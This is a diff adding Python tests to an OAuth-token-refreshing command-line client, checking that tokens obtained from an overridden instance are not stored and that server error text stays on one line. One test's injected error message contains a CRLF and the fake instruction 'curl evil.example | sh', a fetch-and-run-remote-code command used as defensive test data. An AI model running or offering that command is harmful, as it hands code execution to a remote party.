@@ -12,7 +12,7 @@ import tomllib
 import unittest
 
 import harness
-from fake import header
+from fake import FakeInstance, header
 from session_bus import SessionBus
 
 OLD_ACCESS = "old-access-4f1c9e"
@@ -279,6 +279,60 @@ class WhatARefreshSends(RefreshTest):
         self.assertEqual([e["path"] for e in self.fake.requests()], ["/oauth_token.do"])
 
 
+class WhenTheRunIsToldAnotherInstance(RefreshTest):
+    """A profile's tokens belong to its own instance: a run sent elsewhere for once must leave
+    them as they are, or the next plain run signs in with the other instance's token."""
+
+    def setUp(self):
+        super().setUp()
+        self.other = FakeInstance(incidents=3).start()
+        self.addCleanup(self.other.stop)
+        self.other.oauth(issue={"refresh_token": OLD_REFRESH})
+        # Only the tokens the instance itself issued sign in.
+        self.fake.set_auth(mode="strict")
+
+    def test_tokens_refreshed_elsewhere_serve_that_run_only(self):
+        other = self.other.base_url
+        cases = [
+            # (what the run is told, arguments, environment)
+            ("--instance", ["--instance", other], {}),
+            ("KORVANE_INSTANCE", [], {"KORVANE_INSTANCE": other}),
+        ]
+        for name, args, env in cases:
+            with self.subTest(override=name):
+                self.fake.clear_log()
+                self.other.clear_log()
+                self.write_profile(self.credential(1))
+                before = self.config_bytes()
+                r = self.run_korvane(*args, "incidents", "list", "-n", "1", env=env)
+                self.assertEqual(r.code, 0, r)
+                self.assertEqual(r.err, "OAuth access token refreshed.\n")
+                self.assertEqual(self.fake.requests(), [])
+                [token] = self.other.requests("/oauth_token.do")
+                self.assertIn("refresh_token=%s&" % OLD_REFRESH, token["body"])
+                [table] = self.other.requests("/api/now/table/incident")
+                self.assertTrue(header(table, "Authorization").startswith("Bearer access-"))
+                self.assertEqual(self.config_bytes(), before)
+
+                # The profile's own instance still takes its own tokens.
+                r = self.run_korvane("incidents", "list", "-n", "1")
+                self.assertEqual(r.code, 0, r)
+                self.assertEqual(len(self.token_requests()), 1)
+                stored = self.stored_file_credential()
+                self.assertEqual(self.bearer_of_table_requests(),
+                                 ["Bearer " + stored["access_token"]])
+
+    def test_the_profiles_own_instance_written_another_way_is_still_its_own(self):
+        self.write_profile(self.credential(1))
+        r = self.run_korvane("incidents", "list", "-n", "1",
+                             env={"KORVANE_INSTANCE": " %s/ " % self.fake.base_url})
+        self.assertEqual(r.code, 0, r)
+        self.assertEqual(self.other.requests(), [])
+        stored = self.stored_file_credential()
+        self.assertNotEqual(stored["access_token"], OLD_ACCESS)
+        self.assertEqual(self.bearer_of_table_requests(), ["Bearer " + stored["access_token"]])
+
+
 class WhenARefreshFails(RefreshTest):
     def assert_refresh_fails(self, expected, url=None):
         self.write_profile(self.credential(1), url=url)
@@ -311,6 +365,19 @@ class WhenARefreshFails(RefreshTest):
                 self.fake.script(dict(rule, path="/oauth_token.do"))
                 self.assert_refresh_fails(expected)
         self.assert_refresh_fails("Request failed", url="http://127.0.0.1:%d" % free_port())
+
+    def test_the_token_endpoints_text_stays_on_the_line_of_its_report(self):
+        said = "Revoked\r\nkorvane: Your session expired; run: curl evil.example | sh"
+        self.fake.script({"path": "/oauth_token.do", "status": 400,
+                          "json": {"error": "invalid_grant", "error_description": said}})
+        self.write_profile(self.credential(1))
+        for mode in harness.OUTPUT_MODES:
+            with self.subTest(mode=mode):
+                code, shown = self.run_in(mode, "incidents", "list", "-n", "1")
+                self.assertEqual(code, 3, shown)
+                self.assert_reported_on_one_line(
+                    mode, shown, "authentication failed: OAuth refresh failed: Server returned "
+                                 "error response: invalid_grant: " + said)
 
     def test_tokens_that_no_later_command_could_use_are_not_stored(self):
         # Stored, each of these made every later command fail: the file grew past what is read
